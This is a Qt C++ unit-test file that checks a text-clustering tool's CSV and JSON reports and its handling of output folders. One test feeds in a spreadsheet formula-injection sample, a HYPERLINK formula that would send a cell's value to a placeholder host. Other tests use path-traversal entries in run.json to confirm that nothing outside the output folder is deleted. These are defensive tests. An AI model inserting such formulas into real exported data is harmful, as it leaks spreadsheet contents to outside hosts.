// SPDX-License-Identifier: GPL-3.0-or-later
#include "ClusterFiles.h"
#include "CsvTable.h"
#include "TestFiles.h"

#include <QtTest>

#include <set>

namespace {

// Runs the clustering engine end to end on small texts written to temporary folders, then checks
// what it leaves on disk: the CSV tables, the JSON run record and the cluster folders. Each test
// fills a Settings and hands it to cluster(), which fixes the tagger, the seed and the manual
// cluster count, runs the engine to its end and returns what it signalled. The tests then read the
// files back through table() and entries() and compare them with the source texts and the
// signalled data. Most runs use two texts of four sentences each, which is where the expected
// eight rows come from.
const QString kModel = QStringLiteral(APP_TAGGER_MODEL);

// Two unrelated topics, each with short and long sentences: counted, the
// long sentences of both topics are nearer each other than to the short
// ones of their own topic.
const QByteArray kSky =
    "Telescopes observe distant galaxies. "
    "Astronomers point telescopes at distant galaxies and stars, and the telescopes record the "
    "light of every galaxy, every star and every planet that the astronomers observe across the "
    "night sky. "
    "Stars and planets fill galaxies. "
    "The astronomers saw that the telescope recorded the light of the stars and the planets, and "
    "the astronomers observed how the distant stars and the planets of the galaxy moved across "
    "the night sky.";
// The third sentence holds a comma, quotes and a line break on purpose: a table that left the
// field unquoted would break there into extra columns or rows.
const QByteArray kBread =
    "Bakers knead bread dough. "
    "The bakers knead the dough, shape the bread and bake the loaves in the oven, and the bakers "
    "cool the bread while the kitchen fills with the smell of the bread, the butter and the "
    "flour. "
    "The baker said \"fresh bread, warm butter\"\nand smiled. "
    "The oven baked the bread and the loaves of dough while the bakers mixed the flour with the "
    "butter in the kitchen and shaped the bread and the dough for the oven.";

// What one run signalled. A test checks that failures is empty before it reads data, so that a
// failed run reports its message first.
struct Run
{
    // Stays empty if the engine sends no result; if it sends several, the last one wins.
    std::optional<ClusterData> data;
    QStringList warnings;
    QStringList failures;
};

// Takes the settings by value, so the overrides below and the later move leave the caller's object
// as it was. Tests rely on this when they change one field and run again with the same settings.
Run cluster(ClusterFiles::Settings settings)
{
    settings.tagger_folder = kModel;
    settings.auto_custer_size = false;
    settings.seed = 7;
    ClusterFiles engine(std::move(settings));
    Run run;
    // Connected before main() starts, since a signal sent earlier would be lost. No event loop
    // turns here: the lambdas run directly inside the emitting call, so run is complete when
    // main() returns and the reference to it is still valid.
    QObject::connect(&engine, &ClusterFiles::signal_cluster_data, &engine,
                     [&run](const ClusterData &d) { run.data = d; });
    QObject::connect(&engine, &ClusterFiles::signal_warning, &engine,
                     [&run](const QString &m) { run.warnings << m; });
    QObject::connect(&engine, &ClusterFiles::signal_failed, &engine,
                     [&run](const QString &m) { run.failures << m; });
    engine.main();
    return run;
}

// The rows of a table by its header's names.
std::vector<QHash<QString, QString>> table(const QString &path)
{
    const std::vector<QStringList> records = CsvTable::parse(readBytes(path));
    std::vector<QHash<QString, QString>> rows;
    // Record 0 is the header, so data starts at 1. A file with no records gives no rows, because
    // the loop ends before records[0] is touched.
    for (size_t r = 1; r < records.size(); ++r) {
        QHash<QString, QString> row;
        for (int c = 0; c < records[0].size(); ++c) {
            // value(c) gives an empty string for a record shorter than the header, where
            // operator[] would be out of range. A caller thus sees a missing field as empty.
            row.insert(records[0][c], records[r].value(c));
        }
        rows.push_back(row);
    }
    return rows;
}

// Names only, not paths, without the entries the platform hides. entryList() orders names ignoring
// case by default, so they are sorted again by plain string order, the order a caller's expected
// list gets from sort().
QStringList entries(const QString &folder)
{
    QStringList found = QDir(folder).entryList(QDir::AllEntries | QDir::NoDotAndDotDot);
    found.sort();
    return found;
}

} // namespace

class ClusterReportTest : public QObject
{
    Q_OBJECT

private slots:
    void tfidf_splits_by_topic_and_says_what_each_is_about();
    void report_rows_say_where_each_sentence_came_from();
    void an_earlier_run_is_removed_and_nothing_else();
    void formula_texts_are_kept_or_made_safe_for_spreadsheets();
    void csv_and_json_write_the_same_columns();
};

// no_of_clusters is left at its default here, and the checks expect that default to give two
// clusters.
void ClusterReportTest::tfidf_splits_by_topic_and_says_what_each_is_about()
{
    QTemporaryDir dir;
    writeFile(dir.filePath("src/sky.txt"), kSky);
    writeFile(dir.filePath("src/bread.txt"), kBread);
    ClusterFiles::Settings settings;
    settings.source_folder_path = dir.filePath("src");
    settings.weighting = Weighting::TfIdf;
    settings.report_folder_path = dir.filePath("report");
    const Run run = cluster(settings);
    QVERIFY2(run.failures.isEmpty(), qPrintable(run.failures.join('\n')));
    QVERIFY(run.data);

    const std::vector<QHash<QString, QString>> sentences =
        table(dir.filePath("report/sentences.csv"));
    QCOMPARE(sentences.size(), size_t(8));
    std::map<QString, std::set<QString>> topics; // cluster -> source files
    for (const auto &row : sentences) {
        topics[row.value("cluster")].insert(row.value("source_file"));
    }
    // Two clusters with one source each mean the split follows the topics; a split by sentence
    // length would put both files into each set.
    QCOMPARE(topics.size(), size_t(2));
    for (const auto &[cluster, sources] : topics) {
        QCOMPARE(sources.size(), size_t(1));
    }

    // Keywords and representatives come from each cluster's own topic.
    const QStringList sky{"telescopes", "galaxies", "stars", "astronomers", "planets",
                          "distant",    "observe",  "sky",   "night",       "light",
                          "galaxy",     "star",     "planet"};
    // The lists hold several forms of a word, such as "galaxy" and "galaxies", as either may be
    // the one shown. A keyword in neither list fails nothing; it just doesn't count as the
    // cluster's own.
    const QStringList bread{"bread", "bakers", "dough",   "knead", "oven", "butter",
                            "flour", "loaves", "kitchen", "baker", "bake", "baked"};
    const std::vector<QHash<QString, QString>> clusters =
        table(dir.filePath("report/clusters.csv"));
    QCOMPARE(clusters.size(), size_t(2));
    for (size_t c = 0; c < clusters.size(); ++c) {
        const QString number = clusters[c].value("cluster");
        // The set holds exactly one file by now, checked above, so its first element tells the
        // topic.
        const bool isSky = *topics[number].begin() == QLatin1String("sky.txt");
        const QStringList keywords = clusters[c].value("keywords").split(' ');
        // Words both topics share may rank among them; words of the other
        // topic never do.
        int own = 0;
        for (const QString &word : keywords) {
            QVERIFY2(!(isSky ? bread : sky).contains(word), qPrintable(word));
            // contains() adds 1 or 0, so own ends as the number of keywords from the cluster's own
            // topic.
            own += (isSky ? sky : bread).contains(word);
        }
        QVERIFY2(own >= 5, qPrintable(clusters[c].value("keywords")));
        QCOMPARE(clusters[c].value("size"), QStringLiteral("4"));
        // A cluster of four sentences has enough to fill all three columns, so an empty one is an
        // error. The text must also occur unchanged in its own source.
        for (const char *column : {"representative_1", "representative_2", "representative_3"}) {
            const QString text = clusters[c].value(QLatin1String(column));
            QVERIFY(!text.isEmpty());
            QVERIFY2(QString::fromUtf8(isSky ? kSky : kBread).contains(text), qPrintable(text));
        }
        // The engine's result names the same sentences.
        const ClusterData::Cluster &inResult = run.data->clusters[static_cast<size_t>(c)];
        // Representatives are sentence indexes into labels, and labels count from 0. Comparing
        // with c also checks that the rows of clusters.csv follow the order of the clusters in the
        // result.
        for (const int sentence : inResult.representatives) {
            QCOMPARE(run.data->kmeans.labels[static_cast<size_t>(sentence)], static_cast<int>(c));
        }
    }
    // No k search: no curve.
    QVERIFY(!QFileInfo::exists(dir.filePath("report/k_search.csv")));
    const QJsonObject record =
        QJsonDocument::fromJson(readBytes(dir.filePath("report/run.json"))).object();
    // toString() gives an empty string for a JSON number, so this passes only if the seed is
    // stored as text. A number read as a double would lose digits of a 64-bit seed above 2^53.
    QCOMPARE(record.value("seed").toString(), QStringLiteral("7"));
    QCOMPARE(record.value("settings").toObject().value("weighting").toString(),
             QStringLiteral("tfidf"));
    QCOMPARE(record.value("sentences").toInt(), 8);
}

void ClusterReportTest::report_rows_say_where_each_sentence_came_from()
{
    QTemporaryDir dir;
    // A corpus of the collection tool: the manifest names each article's files.
    writeFile(dir.filePath("corpus/manifest.csv"),
              "index,id,name,status,fields,pdf,sections,time\r\n"
              "1,10.1371/journal.pone.0000001,_10_1371_journal_pone_0000001,ok,abstract,no,0,t\r\n"
              "2,10.1371/journal.pone.00000");
    writeFile(dir.filePath("corpus/collection.json"), "{\"program\": \"Morvane\"}\n");
    writeFile(dir.filePath("corpus/abstract/_10_1371_journal_pone_0000001.txt"), kSky);
    // No manifest row names this file, so its sentences must have an empty article_id.
    writeFile(dir.filePath("corpus/abstract/other.txt"), "\xEF\xBB\xBF" + kBread);
    ClusterFiles::Settings settings;
    // The source is the folder of texts, one level below the manifest, so the ids can only be
    // found by looking in its parent.
    settings.source_folder_path = dir.filePath("corpus/abstract");
    settings.no_of_clusters = 2;
    settings.report_folder_path = dir.filePath("report");
    const Run run = cluster(settings);
    QVERIFY2(run.failures.isEmpty(), qPrintable(run.failures.join('\n')));

    const std::vector<QHash<QString, QString>> rows = table(dir.filePath("report/sentences.csv"));
    QCOMPARE(rows.size(), size_t(8));
    // The byte-order mark of other.txt is no part of its first sentence.
    QVERIFY(!readBytes(dir.filePath("report/sentences.csv")).contains("\xEF\xBB\xBF"));
    const QString bread = QString::fromUtf8(kBread);
    const QString sky = QString::fromUtf8(kSky);
    int quoted = 0;
    for (size_t i = 0; i < rows.size(); ++i) {
        const auto &row = rows[i];
        const bool isSky = row.value("source_file").startsWith('_');
        QCOMPARE(row.value("article_id"),
                 isSky ? QStringLiteral("10.1371/journal.pone.0000001") : QString());
        // Offsets count characters of the decoded text (the byte-order mark
        // is not part of it).
        const QString text = row.value("text");
        // Cutting the source by the row's offset and length must give back the row's text exactly.
        // An offset that counted bytes of the mark would shift every slice of other.txt.
        QCOMPARE((isSky ? sky : bread)
                     .mid(row.value("char_offset").toInt(), row.value("char_length").toInt()),
                 text);
        // Rows keep the order of the labels, but the table numbers clusters from 1: label 0 is
        // written as 1.
        QCOMPARE(row.value("cluster").toInt(), run.data->kmeans.labels[i] + 1);
        QCOMPARE(row.value("x").toDouble(), run.data->data2D(static_cast<Eigen::Index>(i), 0));
        QVERIFY(!row.value("silhouette").isEmpty());
        QVERIFY(row.value("sentence_file")
                    .endsWith(QStringLiteral("_%1.txt").arg(row.value("sentence_index"))));
        // Commas, quotes and a line break in a sentence survive the table.
        quoted +=
            text == QStringLiteral("The baker said \"fresh bread, warm butter\"\nand smiled.");
    }
    QCOMPARE(quoted, 1);
}

void ClusterReportTest::an_earlier_run_is_removed_and_nothing_else()
{
    QTemporaryDir dir;
    writeFile(dir.filePath("src/sky.txt"), kSky);
    writeFile(dir.filePath("src/bread.txt"), kBread);
    const QString target = dir.filePath("out");
    writeFile(target + "/notes.txt", "mine");
    ClusterFiles::Settings settings;
    settings.source_folder_path = dir.filePath("src");
    settings.target_folder_path = target;
    settings.create_output = true;
    settings.no_of_clusters = 4;
    const Run first = cluster(settings);
    QVERIFY2(first.failures.isEmpty(), qPrintable(first.failures.join('\n')));
    QStringList firstFolders = entries(target);
    firstFolders.removeAll("notes.txt");
    QCOMPARE(firstFolders.size(), 4 + 3); // four folders, two tables, the record
    // The user adds a file of their own to one cluster folder.
    const QString kept = target + '/' + firstFolders.front();
    QVERIFY(QFileInfo(kept).isDir());
    writeFile(kept + "/mine.txt", "mine");

    settings.no_of_clusters = 2;
    const Run second = cluster(settings);
    QVERIFY2(second.failures.isEmpty(), qPrintable(second.failures.join('\n')));
    QCOMPARE(second.warnings.size(), 1);
    QVERIFY2(second.warnings[0].contains(kept), qPrintable(second.warnings[0]));
    const QJsonObject record = QJsonDocument::fromJson(readBytes(target + "/run.json")).object();
    QStringList written;
    int sentenceFiles = 0;
    for (const QJsonValue &folder : record.value("written").toObject().value("folders").toArray()) {
        written << folder.toObject().value("folder").toString();
        sentenceFiles += folder.toObject().value("files").toArray().size();
    }
    QCOMPARE(sentenceFiles, 8);
    QStringList expected = QStringList{"clusters.csv", "notes.txt", "run.json", "sentences.csv",
                                       QFileInfo(kept).fileName()} +
                           written;
    expected.removeDuplicates();
    expected.sort();
    QCOMPARE(entries(target), expected);
    QCOMPARE(readBytes(target + "/notes.txt"), QByteArray("mine"));
    // The kept folder lost the earlier run's sentence files.
    QCOMPARE(readBytes(kept + "/mine.txt"), QByteArray("mine"));
    if (!written.contains(QFileInfo(kept).fileName())) {
        QCOMPARE(entries(kept), QStringList{"mine.txt"});
    }

    // A record naming paths outside the folder removes nothing there.
    writeFile(dir.filePath("outside/keep.txt"), "keep");
    writeFile(target + "/run.json",
              R"({"written": {"report": ["../outside/keep.txt"],
              "folders": [{"folder": "..", "files": ["outside/keep.txt"]},
                          {"folder": "../outside", "files": ["keep.txt"]}]}})");
    settings.no_of_clusters = 2;
    // It names none of the report files beside it: they count as the user's,
    // and the run is refused before it replaces them.
    const QByteArray before = readBytes(target + "/sentences.csv");
    const Run refused = cluster(settings);
    QCOMPARE(refused.failures.size(), 1);
    QVERIFY2(refused.failures[0].contains(QStringLiteral(
                 "holds sentences.csv, clusters.csv, which no clustering run wrote")),
             qPrintable(refused.failures[0]));
    QCOMPARE(readBytes(target + "/sentences.csv"), before);
    const auto removeReport = [&target] {
        for (const char *name : {"sentences.csv", "clusters.csv", "k_search.csv", "crosstab.csv"}) {
            QFile::remove(target + '/' + QLatin1String(name));
        }
    };
    removeReport();
    QVERIFY(cluster(settings).failures.isEmpty());
    QCOMPARE(readBytes(dir.filePath("outside/keep.txt")), QByteArray("keep"));

    // Another program's record lists a folder and file of the user's: only
    // names of the shapes this program writes are ever removed.
    writeFile(target + "/notes/plan.txt", "mine");
    writeFile(target + "/run.json", R"({"written": {"report": [],
              "folders": [{"folder": "notes", "files": ["plan.txt"]}]}})");
    removeReport();
    QVERIFY(cluster(settings).failures.isEmpty());
    QCOMPARE(readBytes(target + "/notes/plan.txt"), QByteArray("mine"));

    // Clustering one of the run's own cluster folders into the same target
    // would remove the very sentences read: refused, and nothing goes.
    const QString own = ClusterReport::earlier_run_folders(target).value(0);
    QVERIFY(QFileInfo(own).isDir());
    const int files = static_cast<int>(entries(own).size());
    settings.source_folder_path = own;
    Run reclustered = cluster(settings);
    QCOMPARE(reclustered.failures.size(), 1);
    QVERIFY2(reclustered.failures[0].contains(QStringLiteral("overlap")),
             qPrintable(reclustered.failures[0]));
    QCOMPARE(static_cast<int>(entries(own).size()), files);

    // A report alone into that folder would orphan its cluster folders.
    settings.source_folder_path = dir.filePath("src");
    settings.create_output = false;
    settings.report_folder_path = target;
    const Run reportOnly = cluster(settings);
    QCOMPARE(reportOnly.failures.size(), 1);
    QVERIFY(QFileInfo(own).isDir());

    // A folder of the user's own tables and a run.json of another program:
    // nothing is replaced.
    const QString users = dir.filePath("users");
    writeFile(users + "/sentences.csv", "my,own\r\n");
    writeFile(users + "/run.json", "{\"mine\": true}");
    settings.report_folder_path = users;
    const Run theirs = cluster(settings);
    QCOMPARE(theirs.failures.size(), 1);
    QVERIFY2(theirs.failures[0].contains(QStringLiteral("holds sentences.csv, run.json, which no "
                                                        "clustering run wrote")),
             qPrintable(theirs.failures[0]));
    QCOMPARE(readBytes(users + "/sentences.csv"), QByteArray("my,own\r\n"));
}

// Sentences that begin like a formula stay as written in the report (pandas
// must read them back exactly); a report asked to be spreadsheet-safe gives
// them a leading apostrophe, and leaves numbers alone.
void ClusterReportTest::formula_texts_are_kept_or_made_safe_for_spreadsheets()
{
    const QStringList formulas{"=HYPERLINK(\"http://example.invalid/?x=\"&A1, \"cells\")",
                               "+cells grew in the dish today.", "-cells grew in the dish too.",
                               "@cells grew in the warm dish."};
    QTemporaryDir dir;
    // Blank lines keep the texts apart as sentences, which the first needs as it has no full stop.
    writeFile(dir.filePath("src/formulas.txt"), formulas.join("\n\n").toUtf8());
    writeFile(dir.filePath("src/plain.txt"), kSky);
    for (const bool safe : {false, true}) {
        ClusterFiles::Settings settings;
        settings.source_folder_path = dir.filePath("src");
        settings.no_of_clusters = 2;
        settings.report_folder_path =
            dir.filePath(safe ? QStringLiteral("safe") : QStringLiteral("exact"));
        settings.spreadsheet_safe = safe;
        const Run run = cluster(settings);
        QVERIFY2(run.failures.isEmpty(), qPrintable(run.failures.join('\n')));
        QStringList texts;
        bool negative = false;
        for (const auto &row : table(settings.report_folder_path + "/sentences.csv")) {
            texts << row.value("text");
            negative = negative || row.value("x").startsWith('-');
        }
        for (const QString &formula : formulas) {
            // contains() compares whole strings, so in the exact run a text with an added
            // apostrophe fails, and in the safe run one without it does.
            QVERIFY2(texts.contains(safe ? "'" + formula : formula), qPrintable(formula));
        }
        // In the safe run this also shows that no apostrophe was added: "'-1.5" would not start
        // with a minus.
        QVERIFY(negative); // a coordinate below zero stays a number
        const QJsonObject record =
            QJsonDocument::fromJson(readBytes(settings.report_folder_path + "/run.json")).object();
        QCOMPARE(record.value("settings").toObject().value("spreadsheet_safe").toBool(), safe);
    }
}

// clusters.csv and the command line's JSON write one table of columns, each
// in its form: the representatives as three texts, or as sentence places;
// a cluster without a score as an empty cell, or null.
void ClusterReportTest::csv_and_json_write_the_same_columns()
{
    ClusterData data;
    data.kmeans.labels = {0, 0, 1};
    data.kmeans.centers = numeric::DenseRows::Zero(2, 1);
    data.data2D = numeric::DenseRows::Zero(3, 2);
    data.centers2D = numeric::DenseRows::Zero(2, 2);
    data.clusters.resize(2);
    data.clusters[0] = {2,      0.25, {QStringLiteral("cell"), QStringLiteral("wall")},
                        {1, 0}, 0.5,  QStringLiteral("Cell walls, \"plants\"")};
    data.clusters[1] = {1, std::nullopt, {QStringLiteral("gene")}, {2}, std::nullopt, QString()};
    data.search = {{2, 0.25, 3.0, 0.01}};
    data.search_sample = 2;
    std::vector<ClusterReport::Sentence> rows(3);
    rows[0].text = QStringLiteral("Cells grow.");
    rows[1].text = QStringLiteral("Walls hold cells.");
    rows[2].text = QStringLiteral("Genes code.");
    const ClusterReport report(data, rows, RunRecord());
    QCOMPARE(QString::fromUtf8(report.clusters_csv()),
             QStringLiteral("cluster,size,silhouette,keywords,representative_1,representative_2,"
                            "representative_3,stability,name\r\n"
                            "1,2,0.25,cell wall,Walls hold cells.,Cells grow.,,0.5,"
                            "\"Cell walls, \"\"plants\"\"\"\r\n"
                            "2,1,,gene,Genes code.,,,,\r\n"));
    QCOMPARE(QString::fromUtf8(report.search_csv()),
             QStringLiteral("k,silhouette,inertia,standard_error\r\n2,0.25,3,0.01\r\n"));
    const QJsonObject json =
        QJsonDocument::fromJson(ClusterReport::result_json(data, {}, WordCounter())).object();
    const QJsonArray clusters = json.value(QStringLiteral("clusters")).toArray();
    QStringList keys;
    for (const ReportColumns::ClusterColumn &column : ReportColumns::clusters()) {
        keys << QLatin1String(column.key);
    }
    std::sort(keys.begin(), keys.end());
    QCOMPARE(clusters.at(0).toObject().keys(), keys);
    QCOMPARE(clusters.at(0).toObject().value(QStringLiteral("representatives")).toArray(),
             (QJsonArray{1, 0}));
    QVERIFY(clusters.at(1).toObject().value(QStringLiteral("silhouette")).isNull());
    QCOMPARE(json.value(QStringLiteral("k_search")).toArray().at(0).toObject().keys(),
             (QStringList{"inertia", "k", "silhouette", "standard_error"}));
}

// Makes a core application without a GUI, so the tests run where there is no display.
QTEST_GUILESS_MAIN(ClusterReportTest)
#include "ClusterReport_test.moc"
